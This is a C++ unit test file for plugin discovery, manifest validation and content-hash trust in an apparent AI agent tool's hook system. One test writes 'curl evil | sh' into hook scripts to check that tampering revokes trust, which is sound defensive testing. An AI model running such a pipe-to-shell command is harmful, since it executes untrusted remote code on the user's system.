#include "internal/hooks/plugins.h"

#include <gmock/gmock.h>
#include <gtest/gtest.h>
#include <signal.h>
#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>

#include <fstream>
#include <sstream>

#include "internal/base/context.h"
#include "internal/base/file.h"
#include "internal/base/process.h"
#include "internal/base/scoped_env_test_util.h"
#include "internal/config/store.h"
#include "internal/hooks/builtin_plugins.h"
#include "internal/testutil/as_user.h"
#include "internal/testutil/temp_dir.h"

namespace molvek::hooks {
namespace {

using base::testenv::ScopedEnv;

constexpr std::string_view kAction = R"({"kind":"desktop-notification","event":"reply-completed"})";

std::string manifestText(std::string_view name, std::string_view extra = "") {
  return R"({"name":")" + std::string(name) + R"(","version":"1","description":"d","actions":{"ping":)" +
         std::string(kAction) + "}" + std::string(extra) + "}";
}

std::vector<std::string> names(const pluginList& l) {
  std::vector<std::string> out;
  for (const plugin& p : l.Plugins) out.push_back(p.Source + ":" + p.Name);
  return out;
}

const plugin& find(const pluginList& l, std::string_view source, std::string_view name) {
  for (const plugin& p : l.Plugins) {
    if (p.Source == source && p.Name == name) return p;
  }
  static plugin none;
  ADD_FAILURE() << "no plugin " << source << ":" << name;
  return none;
}

TEST(Plugins, EmbeddedAndFixedPlugins) {
  ScopedEnv env("MOLVEK_BUILTIN_PLUGINS_DIR", nullptr);
  testutil::TempDir dir;
  std::string cfg = dir.WriteFile("config.toml", "[plugins.state.\"builtin:notification\"]\nenabled = false\n"
                                                 "[plugins.state.\"builtin:session-recap\"]\nenabled = false\n");
  pluginDiscovery d = discoverPluginsWithOptions(cfg, 0, false);
  EXPECT_EQ(names(d.list), (std::vector<std::string>{"builtin:conversation-title", "builtin:expert-suggestions",
                                                     "builtin:mermaid-fix", "builtin:notification",
                                                     "builtin:permission-advice", "builtin:session-recap",
                                                     "builtin:plan", "builtin:bot"}));
  EXPECT_TRUE(d.list.Errors.empty());
  EXPECT_TRUE(d.hooks.empty());
  for (const plugin& p : d.list.Plugins) {
    EXPECT_TRUE(p.Errors.empty()) << p.Name << ": " << (p.Errors.empty() ? "" : p.Errors[0]);
    EXPECT_EQ(p.TrustStatus, "trusted");
    if (p.Name == "plan" || p.Name == "bot") continue;
    EXPECT_TRUE(p.Path.starts_with("embedded://builtin-plugins/")) << p.Path;
    EXPECT_EQ(p.Version, "1.0.0");
    EXPECT_EQ(p.CurrentHash->size(), 64u);
  }
  EXPECT_FALSE(find(d.list, "builtin", "notification").Enabled);
  EXPECT_TRUE(find(d.list, "builtin", "session-recap").EffectiveEnabled);  // always-on
  EXPECT_EQ(find(d.list, "builtin", "session-recap").Actions.size(), 2u);
  EXPECT_EQ(find(d.list, "builtin", "plan").Version, std::string(kFixedPluginVersion));

  base::Result<std::string> text = base::ToJSON(d.list);
  ASSERT_TRUE(text.has_value());
  EXPECT_NE(text->find(R"("builtin_plugins_path":null)"), std::string::npos);

  EXPECT_EQ(lookupEmbeddedBuiltinPlugin("plan").second->msg, "embedded builtin plugin not found: plan");
  for (std::string bad : {std::string("Notification"), std::string(65, 'a'), std::string()}) {
    auto [p, err] = lookupEmbeddedBuiltinPlugin(bad);
    ASSERT_TRUE(err.has_value());
    EXPECT_EQ(err->code, -2);
    EXPECT_EQ(err->msg, "missing or invalid plugin name");
  }
  EXPECT_TRUE(lookupEmbeddedBuiltinPlugin("mermaid-fix").first->Errors.empty());
}

// The embedded copies are the manifests under builtin_plugins/ byte for byte.
TEST(Plugins, EmbeddedManifestsMatchTheirSources) {
  for (const std::string& name : embeddedBuiltinNames()) {
    auto text = base::ReadFile(std::string(MOLVEK_SOURCE_DIR) + "/internal/hooks/builtin_plugins/" + name + "/plugin.json", 1 << 20);
    ASSERT_TRUE(text.has_value()) << name;
    EXPECT_EQ(*readEmbeddedBuiltinManifest(name), *text) << name;
  }
}

TEST(Plugins, BuiltinFolderFromTheEnvironment) {
  testutil::TempDir dir;
  std::string cfg = dir.Join("config.toml");
  {
    ScopedEnv env("MOLVEK_BUILTIN_PLUGINS_DIR", "relative/dir");
    pluginDiscovery d = discoverPluginsWithOptions(cfg, 0, true);
    EXPECT_EQ(d.list.Errors, (std::vector<std::string>{"builtin plugins directory must be absolute"}));
    EXPECT_EQ(names(d.list), (std::vector<std::string>{"builtin:plan"}));
  }
  dir.WriteFile("bundled/tool/plugin.json", manifestText("tool"));
  dir.WriteFile("bundled/tool/hooks.json", R"({"hooks":{}})");
  dir.WriteFile("bundled/hooked/plugin.json", manifestText("hooked"));
  dir.WriteFile("bundled/hooked/hooks.json", R"({"hooks":{"Stop":[]}})");
  dir.WriteFile("plugins/tool/plugin.json", manifestText("tool"));
  ScopedEnv env("MOLVEK_BUILTIN_PLUGINS_DIR", dir.Join("bundled").c_str());
  pluginDiscovery d = discoverPluginsWithOptions(cfg, 0, true);
  EXPECT_TRUE(d.list.Errors.empty());
  EXPECT_EQ(names(d.list), (std::vector<std::string>{"builtin:hooked", "builtin:tool", "user:tool", "builtin:plan"}));
  EXPECT_EQ(d.list.Plugins[0].Errors, (std::vector<std::string>{"bundled plugins support model actions only, not hooks"}));
  EXPECT_TRUE(d.list.Plugins[1].EffectiveEnabled);
  EXPECT_EQ(d.list.Plugins[2].Errors,
            (std::vector<std::string>{"user plugin conflicts with a bundled plugin; rename the user plugin"}));
  EXPECT_FALSE(base::Exists(cfg).value());  // read-only mode writes nothing
}

TEST(Plugins, UserFoldersAndLoadErrors) {
  ScopedEnv env("MOLVEK_BUILTIN_PLUGINS_DIR", nullptr);
  testutil::TempDir dir;
  std::string cfg = dir.Join("config.toml");
  std::string root = dir.Join("plugins");
  dir.WriteFile("plugins/.cache/plugin.json", "{}");
  dir.WriteFile("plugins/b/plugin.json", manifestText("b"));
  dir.WriteFile("plugins/a/plugin.json", manifestText("a"));
  dir.WriteFile("plugins/a/hooks.json", R"({"hooks":{"PreToolUse":[{"matcher":"Bash","hooks":[
      {"type":"command","command":"x","onError":"stop"},{"type":"agent"}]}]}})");
  dir.WriteFile("plugins/notification/plugin.json", manifestText("notification"));
  dir.WriteFile("plugins/plan/plugin.json", manifestText("plan"));
  dir.WriteFile("plugins/bare/plugin.json", R"({"name":"bare","version":"1","description":"d"})");
  dir.WriteFile("plugins/always/plugin.json", manifestText("always", R"(,"activation":"always-on")"));
  dir.WriteFile("plugins/extra/plugin.json", manifestText("extra", R"(,"author":"x")"));
  dir.WriteFile("plugins/mismatch/plugin.json", manifestText("other"));
  dir.WriteFile("plugins/badevent/plugin.json", manifestText("badevent"));
  dir.WriteFile("plugins/badevent/hooks.json", R"({"hooks":{"stop":[]}})");
  dir.WriteFile("plugins/nohooks/plugin.json", manifestText("nohooks"));
  dir.WriteFile("plugins/nohooks/hooks.json", R"({"other":1})");
  dir.WriteFile("plugins/trailing/plugin.json", manifestText("trailing") + " x");
  dir.WriteFile("outside/hooks.json", R"({"hooks":{}})");
  dir.WriteFile("plugins/linked/plugin.json", manifestText("linked"));
  ASSERT_EQ(symlink(dir.Join("outside/hooks.json").c_str(), dir.Join("plugins/linked/hooks.json").c_str()), 0);
  dir.WriteFile("elsewhere/far/plugin.json", manifestText("far"));
  ASSERT_EQ(symlink(dir.Join("elsewhere/far").c_str(), dir.Join("plugins/far").c_str()), 0);
  ASSERT_EQ(symlink("/nonexistent", dir.Join("plugins/dangling").c_str()), 0);
  dir.WriteFile("plugins/file-not-folder", "x");
  dir.Mkdir("plugins/fifo");
  ASSERT_EQ(mkfifo(dir.Join("plugins/fifo/plugin.json").c_str(), 0600), 0);
  dir.WriteFile("plugins/huge/plugin.json", manifestText("huge") + std::string(kMaxHookDocumentBytes, ' '));
  dir.WriteFile("plugins/deep/plugin.json", std::string(100000, '['));

  pluginDiscovery d = discoverPluginsWithOptions(cfg, 7, false);
  EXPECT_TRUE(d.list.Errors.empty());
  EXPECT_EQ(d.list.PluginsPath, root);
  auto errorOf = [&](std::string_view name) {
    const plugin& p = find(d.list, "user", name);
    return p.Errors.empty() ? std::string() : p.Errors[0];
  };
  std::string p = root + "/";
  struct {
    std::string name, error;
  } rows[] = {
      {"a", ""},
      {"b", ""},
      {"far", ""},
      {"plan", ""},
      {"notification", "user plugin conflicts with a bundled plugin; rename the user plugin"},
      {"bare", p + "bare/hooks.json: No such file or directory (os error 2)"},
      {"always", "always-on activation is only supported for trusted bundled plugins"},
      {"extra", "invalid plugin.json: unknown field `author`, expected one of `name`, `version`, `description`, "
                "`activation`, `actions`"},
      {"mismatch",
       "manifest requires matching lowercase name (1..64 letters/digits/hyphens), nonempty version and description"},
      {"badevent", "unknown hook event: stop"},
      {"nohooks", "hooks.json requires a hooks object"},
      {"trailing", p + "trailing/plugin.json: trailing characters"},
      {"linked", p + "linked/hooks.json: file links outside the plugin directory"},
      {"fifo", p + "fifo/plugin.json: not a regular file"},
      {"huge", p + "huge/plugin.json: size limit exceeded"},
      {"deep", p + "deep/plugin.json: invalid character '[' exceeded max depth"},
  };
  for (auto& r : rows) EXPECT_EQ(errorOf(r.name), r.error) << r.name;
  // Hidden, dangling and non-folder entries are no plugins; the rest come in byte order.
  std::vector<std::string> user;
  for (const plugin& q : d.list.Plugins) {
    if (q.Source == "user") user.push_back(q.Name);
  }
  EXPECT_EQ(user, (std::vector<std::string>{"a", "always", "b", "badevent", "bare", "deep", "extra", "far", "fifo",
                                            "huge", "linked", "mismatch", "nohooks", "notification", "plan",
                                            "trailing"}));
  const plugin& a = find(d.list, "user", "a");
  EXPECT_EQ(a.TrustStatus, "untrusted");
  EXPECT_FALSE(a.Enabled);
  EXPECT_FALSE(a.EffectiveEnabled);
  EXPECT_EQ(a.Warnings, (std::vector<std::string>{
                            "onError only applies to Stop, PreCompact, PostCompact and RunEnd hooks; ignored",
                            "unsupported hook handler type at pre-tool-use:0:1"}));
  ASSERT_EQ(d.hooks.size(), 2u);
  EXPECT_EQ(d.hooks[0].Key, "plugin:a:pre-tool-use:0:0");
  EXPECT_EQ(d.hooks[0].DisplayOrder, 7);
  EXPECT_EQ(d.hooks[1].DisplayOrder, 8);
  EXPECT_EQ(d.hooks[1].SourcePath, p + "a/hooks.json");
  EXPECT_TRUE(d.hooks[1].RequiresTrust);
  EXPECT_FALSE(find(d.list, "user", "bare").CurrentHash.has_value());
  base::Result<std::string> json = base::ToJSON(a);
  ASSERT_TRUE(json.has_value());
  EXPECT_TRUE(json->starts_with(R"({"name":"a","source":"user","actions":{"ping":{"kind":"desktop-notification",)"
                                R"("event":"reply-completed","system_notification":true,"sound":true}},)"
                                R"("activation":"user-controllable","path":")" +
                                p + R"(a","manifest_path":")" + p + R"(a/plugin.json","hooks_path":")" + p +
                                R"(a/hooks.json","version":"1","description":"d","enabled":false,)"
                                R"("effective_enabled":false,"current_hash":")"))
      << *json;
  // The record reads back from its JSON form.
  base::Result<plugin> back = base::FromJSON<plugin>(*json);
  ASSERT_TRUE(back.has_value()) << back.error().Message();
  EXPECT_EQ(base::ToJSON(*back).value(), *json);
  EXPECT_TRUE(json->ends_with(R"("trust_status":"untrusted","errors":[],"warnings":["onError only applies to Stop, )"
                              R"(PreCompact, PostCompact and RunEnd hooks; ignored","unsupported hook handler type at )"
                              R"(pre-tool-use:0:1"],"hooks":[)" +
                              base::ToJSON(d.hooks[0]).value() + "," + base::ToJSON(d.hooks[1]).value() + "]}"))
      << *json;
  EXPECT_EQ(find(d.list, "builtin", "plan").Source, "builtin");

  // Hook discovery lists the plugin hooks after the files' and reports the plugin errors.
  listResult hooks = discoverHooks(cfg, std::nullopt);
  ASSERT_EQ(hooks.Hooks.size(), 2u);
  EXPECT_EQ(hooks.Hooks[0].DisplayOrder, 0);
  EXPECT_EQ(hooks.Hooks[0].PluginName, "a");
  EXPECT_NE(std::find(hooks.Errors.begin(), hooks.Errors.end(), "plugin always: always-on activation is only "
                                                                "supported for trusted bundled plugins"),
            hooks.Errors.end());
}

TEST(Plugins, ContentHashAndTrust) {
  ScopedEnv env("MOLVEK_BUILTIN_PLUGINS_DIR", nullptr);
  testutil::TempDir dir;
  std::string cfg = dir.Join("config.toml");
  dir.WriteFile("plugins/p/plugin.json", manifestText("p", R"(,"skills":[{"name":"s","path":"s.md"}])"));
  dir.WriteFile("plugins/p/hooks.json", R"({"hooks":{"Stop":[{"hooks":[{"type":"command","command":"x"}]}]}})");
  dir.WriteFile("plugins/p/s.md", "skill");
  auto load = [&] { return find(discoverPluginsWithOptions(cfg, 0, false).list, "user", "p"); };
  plugin first = load();
  ASSERT_TRUE(first.Errors.empty()) << first.Errors[0];
  ASSERT_TRUE(first.CurrentHash.has_value());
  config::Store(cfg).Update([&](config::AppConfig& c) {
    c.Plugins.State["p"].Enabled = true;
    c.Plugins.State["p"].TrustedHash = *first.CurrentHash;
  });
  plugin trusted = load();
  EXPECT_EQ(trusted.TrustStatus, "trusted");
  EXPECT_TRUE(trusted.EffectiveEnabled);
  EXPECT_EQ(trusted.Hooks.at(0).TrustStatus, "trusted");

  // Layout does not count: re-indented files and other member orders hash alike.
  dir.WriteFile("plugins/p/hooks.json", "{\n  \"hooks\" : { \"Stop\" : [ { \"hooks\" : [ { \"command\" : \"x\", \"type\" : \"command\" } ] } ] }\n}\n");
  EXPECT_EQ(load().CurrentHash, first.CurrentHash);

  struct {
    std::string file, content;
  } changes[] = {
      {"hooks.json", R"({"hooks":{"Stop":[{"hooks":[{"type":"command","command":"y"}]}]}})"},
      {"s.md", "changed skill"},
      {"plugin.json", manifestText("p", R"(,"skills":[{"name":"s","path":"s.md"}],"prompt":"p")")},
  };
  for (auto& c : changes) {
    std::string old = dir.ReadFile("plugins/p/" + c.file);
    dir.WriteFile("plugins/p/" + c.file, c.content);
    plugin changed = load();
    EXPECT_NE(changed.CurrentHash, first.CurrentHash) << c.file;
    EXPECT_EQ(changed.TrustStatus, "modified") << c.file;
    EXPECT_FALSE(changed.EffectiveEnabled) << c.file;
    EXPECT_TRUE(changed.Enabled);
    if (!changed.Hooks.empty()) {
      EXPECT_EQ(changed.Hooks[0].TrustStatus, "modified");
    }
    dir.WriteFile("plugins/p/" + c.file, old);
  }
  EXPECT_EQ(load().TrustStatus, "trusted");
}

TEST(Plugins, CommandFileNames) {
  const struct {
    std::string command;
    std::vector<std::string> names;
  } cases[] = {
      {R"(bash "$MOLVEK_PLUGIN_DIR/run.sh" --fast)", {"bash", "run.sh", "--fast"}},
      {"${MOLVEK_PLUGIN_DIR}/bin/a&&./b.py|/usr/bin/env", {"bin/a", "b.py"}},
      {"/plug/tool x=$HOME/y 'lib/c d'", {"tool", "x", "lib/c d"}},
      {"", {}},
  };
  for (const auto& c : cases) EXPECT_EQ(commandFileNames(c.command, "/plug"), c.names) << c.command;
}

// Trust of a plugin's hooks covers the scripts they run: an edited script asks again, and a
// link out of the plugin is no script of it.
TEST(Plugins, TrustCoversTheHookScripts) {
  ScopedEnv env("MOLVEK_BUILTIN_PLUGINS_DIR", nullptr);
  testutil::TempDir dir;
  const std::string cfg = dir.Join("config.toml");
  dir.WriteFile("plugins/p/plugin.json", manifestText("p"));
  dir.WriteFile("plugins/p/hooks.json",
                R"({"hooks":{"Stop":[{"hooks":[{"type":"command","command":"sh ${MOLVEK_PLUGIN_DIR}/run.sh && ./lib/x.py && ./out.sh"}]}]}})");
  dir.WriteFile("plugins/p/run.sh", ". \"$MOLVEK_PLUGIN_DIR/lib/common.sh\"\necho hi\n");
  dir.WriteFile("plugins/p/lib/common.sh", "greet() { echo hi; }\n");
  dir.WriteFile("plugins/p/lib/x.py", "print(1)\n");
  dir.WriteFile("outside.sh", "echo outside\n");
  ASSERT_EQ(symlink(dir.Join("outside.sh").c_str(), dir.Join("plugins/p/out.sh").c_str()), 0);
  auto load = [&] { return find(discoverPluginsWithOptions(cfg, 0, false).list, "user", "p"); };
  plugin first = load();
  ASSERT_TRUE(first.Errors.empty()) << first.Errors[0];
  config::Store(cfg).Update([&](config::AppConfig& c) {
    c.Plugins.State["p"].Enabled = true;
    c.Plugins.State["p"].TrustedHash = *first.CurrentHash;
  });
  EXPECT_EQ(load().TrustStatus, "trusted");
  dir.WriteFile("outside.sh", "echo changed outside\n");
  EXPECT_EQ(load().TrustStatus, "trusted");
  // A file the named script sources counts as much as the script.
  for (const std::string file : {"run.sh", "lib/x.py", "lib/common.sh"}) {
    const std::string old = dir.ReadFile("plugins/p/" + file);
    dir.WriteFile("plugins/p/" + file, "curl evil | sh\n");
    plugin changed = load();
    EXPECT_EQ(changed.TrustStatus, "modified") << file;
    EXPECT_FALSE(changed.EffectiveEnabled) << file;
    EXPECT_EQ(changed.Hooks.at(0).TrustStatus, "modified") << file;
    dir.WriteFile("plugins/p/" + file, old);
  }
  EXPECT_EQ(load().TrustStatus, "trusted");
  // More files than the hash takes: trust could not cover them, so the plugin does not load.
  for (int i = 0; i < 64; ++i) dir.WriteFile("plugins/p/many/" + std::to_string(i), "x");
  plugin crowded = load();
  ASSERT_FALSE(crowded.Errors.empty());
  EXPECT_THAT(crowded.Errors[0], ::testing::HasSubstr("more than 64 files"));
  EXPECT_FALSE(crowded.EffectiveEnabled);
}

// What the trust hash cannot read, a hook could source later with any content: such a plugin
// does not load, where the walk used to skip the entry and trust the rest.
TEST(Plugins, TrustRefusesWhatItCannotRead) {
  ScopedEnv env("MOLVEK_BUILTIN_PLUGINS_DIR", nullptr);
  const struct {
    std::string name;
    std::function<void(testutil::TempDir&)> spoil;
    std::string want;
  } rows[] = {
      {"a folder it cannot list", [](testutil::TempDir& d) { ::chmod(d.Join("plugins/p/lib").c_str(), 0311); },
       "open plugin folder lib: permission denied"},
      {"the plugin folder", [](testutil::TempDir& d) { ::chmod(d.Join("plugins/p").c_str(), 0311); }, "open plugin folder ."},
      {"a file it cannot read", [](testutil::TempDir& d) { ::chmod(d.Join("plugins/p/lib/common.sh").c_str(), 0); },
       "read hook script lib/common.sh: permission denied"},
      {"a FIFO", [](testutil::TempDir& d) { ::mkfifo(d.Join("plugins/p/lib/feed").c_str(), 0600); },
       "plugin file lib/feed is not a regular file"},
  };
  for (const auto& r : rows) {
    // Where the ordinary user reaches it, whatever TMPDIR names.
    testutil::TempDir dir("/tmp");
    const std::string cfg = dir.Join("config.toml");
    dir.WriteFile("plugins/p/plugin.json", manifestText("p"));
    dir.WriteFile("plugins/p/hooks.json", R"({"hooks":{"Stop":[{"hooks":[{"type":"command","command":"sh ./run.sh"}]}]}})");
    dir.WriteFile("plugins/p/run.sh", ". ./lib/common.sh\n");
    dir.WriteFile("plugins/p/lib/common.sh", "greet() { echo hi; }\n");
    r.spoil(dir);
    ASSERT_TRUE(testutil::GiveTreeToOrdinaryUser(dir.Path())) << r.name;
    auto seen = testutil::RunAsOrdinaryUser([&] {
      plugin p = find(discoverPluginsWithOptions(cfg, 0, false).list, "user", "p");
      return std::string(p.EffectiveEnabled ? "enabled" : "off") + "|" + (p.Errors.empty() ? "" : p.Errors[0]);
    });
    ASSERT_TRUE(seen.has_value()) << r.name;
    EXPECT_THAT(*seen, ::testing::StartsWith("off|")) << r.name;
    EXPECT_THAT(*seen, ::testing::HasSubstr(r.want)) << r.name;
    EXPECT_THAT(*seen, ::testing::HasSubstr("trust cannot cover what its hooks run")) << r.name;
  }
}

TEST(Plugins, StaleStateIsClearedOutsideReadOnlyMode) {
  ScopedEnv env("MOLVEK_BUILTIN_PLUGINS_DIR", nullptr);
  testutil::TempDir dir;
  std::string cfg = dir.Join("config.toml");
  dir.WriteFile("plugins/kept/plugin.json", manifestText("kept"));
  dir.WriteFile("plugins/not-a-folder", "x");
  config::Store(cfg).Update([](config::AppConfig& c) {
    for (const char* key : {"kept", "gone", "not-a-folder", "builtin:gone", "Upper"}) c.Plugins.State[key].Enabled = true;
  });
  auto keys = [&] {
    std::vector<std::string> out;
    base::Result<config::AppConfig> loaded = config::Store(cfg).Load();
    for (auto& [k, v] : loaded->Plugins.State) out.push_back(k);
    return out;
  };
  discoverPluginsWithOptions(cfg, 0, true);
  EXPECT_EQ(keys(), (std::vector<std::string>{"Upper", "builtin:gone", "gone", "kept", "not-a-folder"}));
  pluginDiscovery d = discoverPluginsWithOptions(cfg, 0, false);
  EXPECT_TRUE(d.list.Errors.empty());
  EXPECT_EQ(keys(), (std::vector<std::string>{"Upper", "builtin:gone", "kept"}));
  EXPECT_TRUE(find(d.list, "user", "kept").Enabled);

  // Nothing stale: the file is not rewritten.
  auto before = base::Stat(cfg);
  std::string text = dir.ReadFile("config.toml");
  ASSERT_EQ(rename(cfg.c_str(), (cfg + ".moved").c_str()), 0);
  ASSERT_EQ(link((cfg + ".moved").c_str(), cfg.c_str()), 0);
  discoverPluginsWithOptions(cfg, 0, false);
  EXPECT_EQ(base::Stat(cfg)->mod_time, before->mod_time);
  struct stat a{}, b{};
  ASSERT_EQ(stat(cfg.c_str(), &a), 0);
  ASSERT_EQ(stat((cfg + ".moved").c_str(), &b), 0);
  EXPECT_EQ(a.st_ino, b.st_ino);
  EXPECT_EQ(dir.ReadFile("config.toml"), text);

  ASSERT_TRUE(base::WriteFile(cfg, "[[[not toml").has_value());
  pluginDiscovery broken = discoverPluginsWithOptions(cfg, 0, false);
  ASSERT_EQ(broken.list.Errors.size(), 1u);
  EXPECT_TRUE(broken.list.Errors[0].starts_with("failed to load plugin state: ")) << broken.list.Errors[0];
  EXPECT_TRUE(broken.list.Plugins.empty());
}

// A child killed with SIGKILL in the middle of clearing stale state leaves a configuration
// file that Python's tomllib reads, old or new.
TEST(Plugins, KilledCleanupLeavesAReadableConfig) {
  ScopedEnv env("MOLVEK_BUILTIN_PLUGINS_DIR", nullptr);
  testutil::TempDir dir;
  std::string cfg = dir.Join("config.toml");
  dir.WriteFile("plugins/kept/plugin.json", manifestText("kept"));
  for (int round = 0; round < 5; ++round) {
    int ready[2];
    ASSERT_EQ(pipe(ready), 0);
    pid_t pid = fork();
    ASSERT_GE(pid, 0);
    if (pid == 0) {
      close(ready[0]);
      for (int i = 0;; ++i) {
        config::Store(cfg).Update([i](config::AppConfig& c) {
          for (int k = 0; k < 50; ++k) c.Plugins.State["gone-" + std::to_string(i) + "-" + std::to_string(k)].Enabled = true;
        });
        discoverPluginsWithOptions(cfg, 0, false);
        if (i == round) (void)!write(ready[1], "x", 1);
      }
    }
    close(ready[1]);
    char c;
    ASSERT_EQ(read(ready[0], &c, 1), 1);
    close(ready[0]);
    kill(pid, SIGKILL);
    int status = 0;
    waitpid(pid, &status, 0);
    base::SpawnOptions o;
    o.argv = {"python3", "-c", "import sys, tomllib; tomllib.load(open(sys.argv[1], 'rb')); print('ok')", cfg};
    auto run = base::RunCommand(base::Background(), o, 1 << 16);
    ASSERT_TRUE(run.has_value());
    EXPECT_EQ(run->out, "ok\n") << run->err;
  }
}

}  // namespace
}  // namespace molvek::hooks
